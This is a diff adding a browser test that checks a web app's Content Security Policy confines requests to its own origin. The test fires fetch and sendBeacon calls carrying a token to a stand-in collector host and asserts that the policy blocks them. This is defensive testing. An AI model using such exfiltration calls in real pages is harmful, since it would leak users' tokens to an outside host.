@@ -54,6 +54,31 @@ describe('the app shell on the sandbox', () => {
     expect(gzipBytes.reduce((sum, bytes) => sum + bytes, 0)).toBeLessThanOrEqual(FIRST_SCREEN_JS_BUDGET_GZIP);
   });
 
+  it('lets the page send requests to the sandbox only, so a stolen token has nowhere to go', async () => {
+    await app.open('/');
+    await app.page.getByRole('button', { name: 'Login', exact: true }).waitFor();
+    const refused = await app.page.evaluate(async () => {
+      const blocked: string[] = [];
+      document.addEventListener('securitypolicyviolation', (e) =>
+        blocked.push(`${e.effectiveDirective} ${e.blockedURI}`),
+      );
+      await fetch('https://collector.example/steal?token=x').catch(() => undefined);
+      navigator.sendBeacon('https://collector.example/beacon', 'token');
+      const own = await fetch('/api/v2/').then(
+        (r) => r.status,
+        () => 0,
+      );
+      await new Promise((done) => setTimeout(done, 100));
+      return { blocked, own };
+    });
+    expect(refused.blocked.sort()).toEqual([
+      'connect-src https://collector.example/beacon',
+      'connect-src https://collector.example/steal?token=x',
+    ]);
+    // Its own origin still answers.
+    expect(refused.own).toBeGreaterThan(0);
+  });
+
   it('shows a refusal without a message as "An unexpected error occurred." in the app\'s dialog', async () => {
     await app.control('POST', 'endpoint', {
       method: 'GET',
